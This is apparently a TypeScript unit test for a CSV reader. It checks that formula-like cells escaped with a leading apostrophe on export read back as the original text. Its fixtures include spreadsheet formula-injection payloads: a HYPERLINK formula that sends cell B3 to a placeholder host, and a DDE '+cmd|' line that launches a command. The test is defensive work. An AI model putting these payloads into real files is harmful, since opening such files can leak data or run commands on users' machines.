import { describe, expect, it } from "vitest";
import { readCsv } from "./tables";

// The full export writes a text cell that a spreadsheet would run as a formula with a leading "'"
// (see the C++ export test, which writes these very bytes); the page's reader takes it off again.
describe("cells the export wrote as text", () => {
  const exported =
    "\uFEFFt,n\r\n" +
    '"\'=HYPERLINK(""http://x/?""&B3,""Abrir"")",-5\r\n' +
    "'+cmd|' /C calc'!A0,1\r\n" +
    "'@SUM(A1:A9),\r\n" +
    "'-10,\r\n" +
    "'\t=1,\r\n" +
    '"\'\r=1",\r\n' +
    "''=1,\r\n" +
    "'ok,\r\n" +
    "'+55 11 99999-0000,\r\n" +
    "a=b,\r\n";

  it("read back as the original texts", () => {
    const t = readCsv(exported);
    expect(t.head).toEqual(["t", "n"]);
    expect(t.rows).toEqual([
      ['=HYPERLINK("http://x/?"&B3,"Abrir")', "-5"],
      ["+cmd|' /C calc'!A0", "1"],
      ["@SUM(A1:A9)", ""],
      ["-10", ""],
      ["\t=1", ""],
      ["\r=1", ""],
      ["'=1", ""],
      ["'ok", ""],
      ["+55 11 99999-0000", ""],
      ["a=b", ""],
    ]);
  });

  it.each([
    ["a quote before a letter stays", "x\n'abc", "'abc"],
    ["a quote alone stays", "x\n'", "'"],
    ["other cells are still trimmed", "x\n  = 1  ", "= 1"],
    ["semicolon files too", "x;y\n'=1;2", "=1"],
  ])("%s", (_, text, first) => expect(readCsv(text).rows[0][0]).toEqual(first));
});
